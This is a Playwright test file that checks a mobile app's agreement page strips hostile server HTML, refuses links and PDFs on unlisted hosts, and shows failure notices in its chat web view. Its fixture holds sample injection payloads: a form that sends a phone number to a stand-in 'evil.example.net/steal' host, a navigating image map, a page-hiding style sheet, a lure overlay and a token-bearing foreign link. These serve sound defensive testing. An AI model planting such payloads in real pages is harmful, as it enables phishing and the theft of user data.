// Server HTML and links from the server: an agreement text cannot act or cover the app, its
// links leave only for the listed hosts, and a web view that cannot load says so.
import type { Page } from '@playwright/test'
import { expect, nav, seen, signIn, test, topPage } from './fixtures'

const FOREIGN = 'evil.example.net'
const FAILED = '页面加载失败，请检查网络后重试'

async function openHome(page: Page) {
  // The login is handed back because its token ties a prepared sandbox answer to this session.
  const login = await signIn(page)
  await page.goto('/')
  await expect(topPage(page)).toHaveAttribute('data-route', 'pages/index/index')
  return login
}

/**
 * Each fragment tries something different: sending input to a foreign host, an image map that
 * navigates, a style sheet that hides the page, a cover laid over the app, and a foreign link
 * carrying a token. The last link goes to a listed host and has to keep working.
 */
const AGREEMENT = [
  '<h3>运输协议</h3><p>第一条 <b>总则</b></p>',
  `<form action="https://${FOREIGN}/steal" method="get"><input name="phone" placeholder="请输入手机号"><button type="submit">同意并提交</button></form>`,
  `<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" width="300" height="200" usemap="#m"><map name="m"><area shape="rect" coords="0,0,300,200" href="https://${FOREIGN}/area"></map>`,
  '<style>.page-body { display: none }</style>',
  '<div class="cover" style="position: fixed; inset: 0; z-index: 9999; background: #fff; color: #f00">请点击下方链接领取补贴</div>',
  `<p><a href="https://${FOREIGN}/x?token=T-secret">外部链接</a> <a href="https://h5.example.com/rules.html">平台规则</a></p>`,
].join('')

test('an agreement holding a form, an image map, a style sheet and a cover shows as text; a foreign link is refused', async ({ page, consoleLines }) => {
  const { token } = await openHome(page)
  // Prepares the answer for the agreement query, so it has to be in place before the navigation
  // below makes the page ask.
  await page.request.post('/__sandbox/next', {
    data: { path: '/sys/sysInformationPlatform/queryPlateInfolist', code: 200, result: { records: [{ interfaceTabsValue: AGREEMENT, interfaceTabsName: '测试协议' }], pages: 1 }, token },
  })
  const foreign: string[] = []
  // Attached before the agreement opens, so a request made by merely showing the text would be
  // recorded too, not just one caused by a tap.
  page.on('request', (r) => {
    if (r.url().includes(FOREIGN)) foreign.push(r.url())
  })
  await nav(page, 'navigateTo', '/pages/agreement/agreement?key=goodsTransport')
  const content = topPage(page).locator('.agreement .content')
  await expect(content).toContainText('第一条 总则')
  // count() does not wait, so the text is awaited first; on a page still empty this would pass
  // without proving anything.
  expect(await content.locator('form, input, button, select, textarea, map, area, style, iframe').count()).toBe(0)
  await expect(content.locator('img')).not.toHaveAttribute('usemap')
  // the cover lies in the text's flow, not over the app
  const cover = content.locator('.cover')
  // With a static position, inset and z-index have no effect, so the cover takes up its own space
  // like a paragraph.
  expect(await cover.evaluate((el) => getComputedStyle(el).position)).toBe('static')
  await expect(topPage(page).locator('.page-body')).toBeVisible()

  // a tap where the map's area was stays on the page
  await content.locator('img').click()
  await expect(topPage(page)).toHaveAttribute('data-route', 'pages/agreement/agreement')

  const popups: string[] = []
  // Listens on the context, because a new window is a separate page. It also records the permitted
  // window opened later, which is why the final count is 1 and not 0.
  page.context().on('page', (p) => popups.push(p.url()))
  await content.getByText('外部链接').click()
  await expect(seen(page, '链接无效')).toBeVisible()
  await expect(topPage(page)).toHaveAttribute('data-route', 'pages/agreement/agreement')
  // The log line names the host alone. The address held a token in its query, and the next check
  // makes sure that it did not reach the console.
  expect(consoleLines.filter((l) => l.includes('link refused'))).toEqual([`log: agreement: link refused (${FOREIGN})`])
  expect(consoleLines.filter((l) => l.includes('T-secret'))).toEqual([])

  // a link to the platform's web host opens in the system browser
  await page.context().route('https://h5.example.com/**', (r) => r.fulfill({ contentType: 'text/html; charset=utf-8', body: '<p>rules</p>' }))
  // Waiting starts before the tap, since the window may open before a later listener is attached.
  const opened = page.context().waitForEvent('page')
  await content.getByText('平台规则').click()
  await (await opened).waitForURL('https://h5.example.com/rules.html')
  expect(foreign).toEqual([])
  expect(popups).toHaveLength(1)
})

test('a PDF on a host the build does not list is not fetched', async ({ page, consoleLines }) => {
  const foreign: string[] = []
  page.on('request', (r) => {
    if (r.url().includes(FOREIGN)) foreign.push(r.url())
  })
  await page.goto('/')
  await expect(topPage(page)).toHaveAttribute('data-route', 'pages/login/login')
  // Without the encoding, the characters of the inner address could be read as part of the app's
  // own route; encoded, it arrives whole as pdf, with its sig parameter.
  await nav(page, 'navigateTo', `/pages/viewPdf/viewPdf?pdf=${encodeURIComponent(`https://${FOREIGN}/contract.pdf?sig=T-secret`)}`)
  await expect(seen(page, '无法打开该文件')).toBeVisible()
  expect(foreign).toEqual([])
  expect(consoleLines.filter((l) => l.includes('pdf:'))).toEqual([`log: pdf: address refused (${FOREIGN})`])
})

test('a chat whose page cannot load says so with the hotline; "重新加载" loads it', async ({ page }) => {
  await openHome(page)
  // The trailing star lets the pattern match whatever query follows the page name. The abort acts
  // as a refused connection while the browser itself stays online.
  await page.route('https://h5.example.com/chatlink.html*', (r) => r.abort('connectionrefused'))
  await nav(page, 'navigateTo', '/pages/customerService/customerService')
  const chat = topPage(page)
  await expect(seen(page, FAILED)).toBeVisible()
  await expect(chat.locator('.hotline')).toHaveText('客服电话：400-000-0000')
  await expect(chat.locator('iframe')).toHaveCount(0)

  // The pattern has to equal the one given to route, or the abort would stay in force and the
  // reload would fail again.
  await page.unroute('https://h5.example.com/chatlink.html*')
  await chat.getByRole('button', { name: '重新加载' }).click()
  await expect(chat.frameLocator('iframe').getByText('platform page')).toBeVisible()
  await expect(seen(page, FAILED)).toHaveCount(0)
})

test('a chat that loses the network, or is opened without one: the no-network notice and the failure; back online, "重新加载" loads it', async ({ page, context }) => {
  await openHome(page)
  await nav(page, 'navigateTo', '/pages/customerService/customerService')
  const chat = topPage(page)
  // The chat has to be loaded before the network goes, so that what follows tests losing a working
  // page and not a failed first load.
  await expect(chat.frameLocator('iframe').getByText('platform page')).toBeVisible()

  await context.setOffline(true)
  await expect(seen(page, '网络不可用，请检查网络设置')).toBeVisible()
  await expect(seen(page, FAILED)).toBeVisible()
  await expect(chat.locator('.hotline')).toContainText('客服电话：')

  // opened again while still offline (the page's code is already on the phone)
  await nav(page, 'navigateBack')
  await nav(page, 'navigateTo', '/pages/customerService/customerService')
  await expect(seen(page, FAILED)).toBeVisible()
  // Opened offline, the chat shows its failure text with no frame left in the page, so no browser
  // error page appears inside it.
  await expect(topPage(page).locator('iframe')).toHaveCount(0)

  await context.setOffline(false)
  await expect(seen(page, '网络不可用，请检查网络设置')).toHaveCount(0)
  // Coming back online removes the notice, but the test still taps the button to load the chat; it
  // does not expect a reload by itself.
  await topPage(page).getByRole('button', { name: '重新加载' }).click()
  await expect(topPage(page).frameLocator('iframe').getByText('platform page')).toBeVisible()
})
